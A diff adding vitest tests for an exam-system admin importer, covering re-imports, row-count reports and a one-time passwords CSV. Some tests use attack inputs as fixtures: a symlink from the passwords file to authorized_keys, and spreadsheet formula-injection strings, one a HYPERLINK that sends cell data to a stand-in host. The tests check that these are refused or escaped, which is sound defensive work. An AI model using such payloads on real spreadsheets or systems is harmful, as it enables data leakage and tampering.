@@ -4,10 +4,13 @@ import { afterEach, describe, expect, it } from 'vitest';
 import writeXlsxFile from 'write-excel-file/node';
 import { hashPassword } from '../src/account/passwords';
 import { runCli } from '../src/admin/cli';
+import type { CompanyStore } from '../src/admin/company';
 import { companyStore } from '../src/admin/company-store';
-import { importFiles, type ImportResult } from '../src/admin/import';
+import { countText, importFiles, type ImportOptions, type ImportResult, reportLines } from '../src/admin/import';
+import { passwordsCsv } from '../src/admin/run-import';
+import { parse } from 'csv-parse/sync';
 import { BankRefusal, putQuestion, seededRandom } from '../src/practice/store';
-import { publicDir } from '../src/static';
+import { publicDir } from '../src/web/static';
 import { harness, type Harness, tempDirs } from './harness';
 
 /**
@@ -31,8 +34,19 @@ async function company(): Promise<Harness> {
   return harness({ demo: false }, { epoch: JUNE_10 });
 }
 
-function load(h: Harness, files: string[]): Promise<ImportResult> {
-  return importFiles(companyStore(h.service.ctx.db), files, { hashPassword, materialsDir, random: seededRandom(7) });
+function load(h: Harness, files: string[], opts: Partial<ImportOptions> = {}): Promise<ImportResult> {
+  return importFiles(companyStore(h.service.ctx.db), files, { hashPassword, materialsDir, random: seededRandom(7), ...opts });
+}
+
+/** What each written table of a run did, in words, by table. */
+const counted = (result: ImportResult) =>
+  Object.fromEntries(result.files.flatMap((f) => f.tables.map((t) => [t.source === f.source ? t.kind : t.source, countText(t)])));
+
+/** The CLI with its lines collected. */
+async function cli(args: string[], env: NodeJS.ProcessEnv): Promise<{ code: number; lines: string[] }> {
+  const lines: string[] = [];
+  const code = await runCli(args, { out: (l) => lines.push(l), err: (l) => lines.push(l), env });
+  return { code, lines };
 }
 
 /** Writes small files of a test into a folder of its own. */
@@ -240,6 +254,192 @@ describe('faulty rows', () => {
     const result = await load(h, files({ '名单.csv': body }));
     expect(result.files[0].written).toBe(false);
     expect(result.files[0].errors[0].reason).toContain(reason);
+  });
+});
+
+describe('the passwords file', () => {
+  const employees = exampleFiles.filter((f) => /部门|员工/.test(f));
+
+  it.each([
+    ['an existing file', (dir: string) => {
+      fs.writeFileSync(path.join(dir, 'passwords.csv'), 'earlier passwords');
+      return path.join(dir, 'passwords.csv');
+    }, '已经存在'],
+    ['a symlink, whose target stays as it was', (dir: string) => {
+      fs.writeFileSync(path.join(dir, 'authorized_keys'), 'ssh-ed25519 AAAA');
+      fs.symlinkSync(path.join(dir, 'authorized_keys'), path.join(dir, 'passwords.csv'));
+      return path.join(dir, 'passwords.csv');
+    }, '符号链接'],
+    ['a folder that cannot be written', (dir: string) => {
+      fs.writeFileSync(path.join(dir, 'not-a-folder'), '');
+      return path.join(dir, 'not-a-folder', 'passwords.csv');
+    }, '文件夹'],
+  ])('refuses %s before anything is committed, and exits with an error', async (_name, target, reason) => {
+    const dir = tempDir();
+    const dataDir = tempDir();
+    const out = target(dir);
+    const before = Object.fromEntries(fs.readdirSync(dir).map((f) => [f, fs.readFileSync(path.join(dir, f), 'utf8')]));
+    const { code, lines } = await cli(['import', '--passwords', out, ...employees], { DATA_DIR: dataDir, MATERIALS_DIR: materialsDir });
+    expect(code).toBe(1);
+    expect(lines.join('\n')).toContain(`无法创建一次性密码文件 ${out}`);
+    expect(lines.join('\n')).toContain(reason);
+    expect(lines.join('\n')).not.toContain('已导入');
+    expect(Object.fromEntries(fs.readdirSync(dir).map((f) => [f, fs.readFileSync(path.join(dir, f), 'utf8')]))).toEqual(before);
+    // Nothing committed: a new import with a good file still finds every employee new.
+    const good = path.join(tempDir(), 'passwords.csv');
+    expect((await cli(['import', '--passwords', good, ...employees], { DATA_DIR: dataDir, MATERIALS_DIR: materialsDir })).code).toBe(0);
+    expect(fs.readFileSync(good, 'utf8').split('\r\n').filter((l) => /^E000\d,/.test(l))).toHaveLength(4);
+  });
+
+  it('leaves no file behind when no one new needs a password', async () => {
+    const dataDir = tempDir();
+    const out = path.join(tempDir(), 'passwords.csv');
+    expect((await cli(['import', ...exampleFiles.filter((f) => f.endsWith('部门.csv'))], { DATA_DIR: dataDir })).code).toBe(0);
+    expect((await cli(['import', '--passwords', out, ...exampleFiles.filter((f) => f.endsWith('部门.csv'))], { DATA_DIR: dataDir })).code).toBe(0);
+    expect(fs.existsSync(out)).toBe(false);
+  });
+
+  it.each([
+    ['=HYPERLINK("http://example.test/?"&A1,"点我")'],
+    ['+SUM(1)'],
+    ['-2+3'],
+    ['@foo'],
+    ['\tcmd'],
+    ['\r=1'],
+  ])('writes %j so that a spreadsheet shows it as text', (name) => {
+    const csv = passwordsCsv([{ id: 'E1', username: name, name, password: 'abcd2345' }]);
+    const [, row] = parse(csv, { bom: true, relax_quotes: true }) as string[][];
+    expect(row).toEqual(['E1', `'${name}`, `'${name}`, 'abcd2345']);
+  });
+
+  it('keeps ordinary cells as they are', () => {
+    const csv = passwordsCsv([{ id: 'E1', username: 'zhang.san', name: '张三, "小张"', password: 'abcd2345' }]);
+    expect(parse(csv, { bom: true })[1]).toEqual(['E1', 'zhang.san', '张三, "小张"', 'abcd2345']);
+  });
+});
+
+describe('importing the same files again', () => {
+  const plansHead = ['考试编号', '培训编号', '考试名称', '考试类别', '开始时间', '结束时间'];
+  const sectionsHead = ['考试编号', '大题名称', '题型', '题数', '每题分值', '出题专业'];
+  const KS101 = ['KS101', 'PX01', '电气安全部门考试', '部门考试', '2025-06-20 09:00', '2025-06-20 11:00'];
+  const KS102 = ['KS102', 'PX02', '机加工安全公司考试', '公司考试', '2025-07-10 14:00', '2025-07-10 16:00'];
+  const layout: Array<Array<string | number>> = [
+    ['KS101', '单选题', '单选题', 3, 10, 'ZY01'],
+    ['KS101', '多选题', '多选题', 2, 15, 'ZY01'],
+    ['KS101', '判断题', '判断题', 2, 10, 'ZY01'],
+    ['KS101', '填空题', '填空题', 1, 10, 'ZY01'],
+    ['KS101', '问答题', '问答题', 1, 10, 'ZY01'],
+    ['KS102', '单选题', '单选题', 4, 10, 'ZY02'],
+    ['KS102', '多选题', '多选题', 2, 15, 'ZY02'],
+    ['KS102', '判断题', '判断题', 3, 10, 'ZY02'],
+  ];
+  async function planBook(plans: string[][], sections: Array<Array<string | number>>): Promise<string[]> {
+    const bytes = await writeXlsxFile([
+      { sheet: '考试计划', data: [plansHead, ...plans] },
+      { sheet: '试卷结构', data: [sectionsHead, ...sections] },
+    ]).toBuffer();
+    return files({ '考试计划.xlsx': bytes });
+  }
+  const paper = (h: Harness, publication: string) =>
+    h.service.ctx.db.all('SELECT position, section, question_id, points FROM exam_questions WHERE publication_id = ? ORDER BY position', publication);
+
+  it('accepts an unchanged paper of an exam being sat, and refuses only a real change to it', async () => {
+    const h = await company();
+    await load(h, exampleFiles);
+    h.setNow(new Date('2025-06-20T01:30:00Z'));
+    expect((await h.json('canjiakaoshi', { ksId: 'KS101', ksfbId: 'KS101', loginId: 'E0004' })).status).toBe('1');
+    expect((await h.json('getShiti', { loginId: 'E0004', shijuan: 'KS101', shijuanfb: 'KS101' })).status).toBe('1');
+    const sat = await paper(h, 'KS101');
+    const other = await paper(h, 'KS102');
+
+    // The example files as they are, with another random draw: nothing changes, nothing is refused.
+    const again = await load(h, exampleFiles, { random: seededRandom(99) });
+    expect(again.files.flatMap((f) => f.errors)).toEqual([]);
+    expect(again.ok).toBe(true);
+    expect(await paper(h, 'KS101')).toEqual(sat);
+    expect(await paper(h, 'KS102')).toEqual(other);
+    expect(counted(again)['考试计划.xlsx［试卷结构］']).toBe('新增0条，更新0条，未变8条');
+
+    // Another plan's window moves, the paper being sat stays: taken.
+    const moved = await load(h, await planBook([KS101, [...KS102.slice(0, 4), '2025-07-11 14:00', '2025-07-11 16:00']], layout));
+    expect(moved.files[0].errors).toEqual([]);
+    expect(await h.service.ctx.db.value("SELECT start_at FROM exam_plans WHERE id = 'KS102'")).toBe('2025-07-11T06:00:00.000Z');
+    expect(counted(moved)['考试计划.xlsx［考试计划］']).toBe('新增0条，更新1条，未变1条');
+
+    // A real change to the paper being sat: refused, and nothing of the file is written.
+    const changed = layout.map((r) => (r[0] === 'KS101' && r[1] === '单选题' ? [...r.slice(0, 4), 20, r[5]] : r));
+    const refused = await load(h, await planBook([KS101, [...KS102.slice(0, 4), '2025-07-12 14:00', '2025-07-12 16:00']], changed));
+    expect(refused.files[0].errors).toEqual([{ source: '考试计划.xlsx［试卷结构］', row: 2, reason: '已有员工开始考试“KS101”，试卷不能再改' }]);
+    expect(await paper(h, 'KS101')).toEqual(sat);
+    expect(await h.service.ctx.db.value("SELECT start_at FROM exam_plans WHERE id = 'KS102'")).toBe('2025-07-11T06:00:00.000Z');
+
+    // A change to a paper no one has opened is drawn anew.
+    const redrawn = await load(h, await planBook([KS101, KS102], layout.map((r) => (r[0] === 'KS102' && r[1] === '判断题' ? [...r.slice(0, 3), 2, ...r.slice(4)] : r))));
+    expect(redrawn.ok).toBe(true);
+    expect(await paper(h, 'KS102')).toHaveLength(8);
+    expect(counted(redrawn)['考试计划.xlsx［试卷结构］']).toBe('新增0条，更新3条，未变5条');
+  });
+});
+
+describe('the report of what each file did', () => {
+  it('says for every table how many rows were new, updated and unchanged', async () => {
+    const h = await company();
+    expect(counted(await load(h, exampleFiles))).toEqual({
+      部门: '新增4条，更新0条',
+      员工: '新增5条，更新0条',
+      '试题.xlsx［电气安全］': expect.stringMatching(/^新增\d+条，更新0条$/),
+      '试题.xlsx［机械安全］': expect.stringMatching(/^新增\d+条，更新0条$/),
+      培训: '新增2条，更新0条',
+      参训人员: '新增6人，保留0人，移除0人',
+      培训资料: '新增3条，更新0条，移除0条',
+      '考试计划.xlsx［考试计划］': '新增2条，更新0条',
+      '考试计划.xlsx［试卷结构］': '新增8条，更新0条',
+    });
+    const again = counted(await load(h, exampleFiles));
+    expect(again.部门).toBe('新增0条，更新0条，未变4条');
+    expect(again.员工).toBe('新增0条，更新0条，未变5条');
+    expect(again['试题.xlsx［电气安全］']).toMatch(/^新增0条，更新0条，未变\d+条$/);
+    expect(again.参训人员).toBe('新增0人，保留6人，移除0人');
+    expect(again.培训资料).toBe('新增0条，更新0条，未变3条，移除0条');
+
+    const renamed = counted(await load(h, files({ '部门.csv': '部门编号,部门名称\nD03,机加工车间\nD09,质量部\n' })));
+    expect(renamed.部门).toBe('新增1条，更新1条');
+  });
+
+  it('names the members a file removes, and adds members without removing the others when asked', async () => {
+    const h = await company();
+    await load(h, exampleFiles);
+    const members = () => h.service.ctx.db.column("SELECT employee_id FROM training_members WHERE training_id = 'PX01' ORDER BY employee_id");
+    expect(await members()).toEqual(['E0003', 'E0004', 'E0005']);
+
+    const two = await load(h, files({ '参训人员.csv': '培训编号,工号\nPX01,E0001\nPX01,E0004\n' }));
+    expect(reportLines(two)).toEqual(['✓ 参训人员.csv（参训人员）：已导入2条', '  参训人员：新增1人，保留1人，移除2人']);
+    expect(await members()).toEqual(['E0001', 'E0004']);
+
+    const added = await load(h, files({ '参训人员.csv': '培训编号,工号\nPX01,E0003\nPX01,E0004\n' }), { addMembers: true });
+    expect(counted(added).参训人员).toBe('新增1人，保留1人，移除0人');
+    expect(await members()).toEqual(['E0001', 'E0003', 'E0004']);
+  });
+
+  it('takes --add-members at the command line', async () => {
+    const dataDir = tempDir();
+    const env = { DATA_DIR: dataDir, MATERIALS_DIR: materialsDir };
+    expect((await cli(['import', ...exampleFiles], env)).code).toBe(0);
+    const { code, lines } = await cli(['import', '--add-members', ...files({ '参训人员.csv': '培训编号,工号\nPX01,E0001\n' })], env);
+    expect(code).toBe(0);
+    expect(lines).toContain('  参训人员：新增1人，保留0人，移除0人');
+  });
+
+  it('reports a table of very many faulty rows without overflowing the stack, listing the first ones', async () => {
+    // A company that knows no one, kept in memory: the rows' look-ups cost nothing on any engine.
+    const nobody = { training: async () => undefined, employee: async () => undefined } as unknown as CompanyStore;
+    const store: CompanyStore = { ...nobody, transaction: (fn) => fn(store) };
+    const rows = Array.from({ length: 150_000 }, (_, i) => `PX99,E${i}\n`).join('');
+    const result = await importFiles(store, files({ '参训人员.csv': `培训编号,工号\n${rows}` }), { hashPassword });
+    expect(result.files[0].errors).toHaveLength(150_000);
+    const lines = reportLines(result);
+    expect(lines.at(-1)).toBe('  ……另有149900处错误没有列出');
+    expect(lines).toHaveLength(102);
   });
 });
 
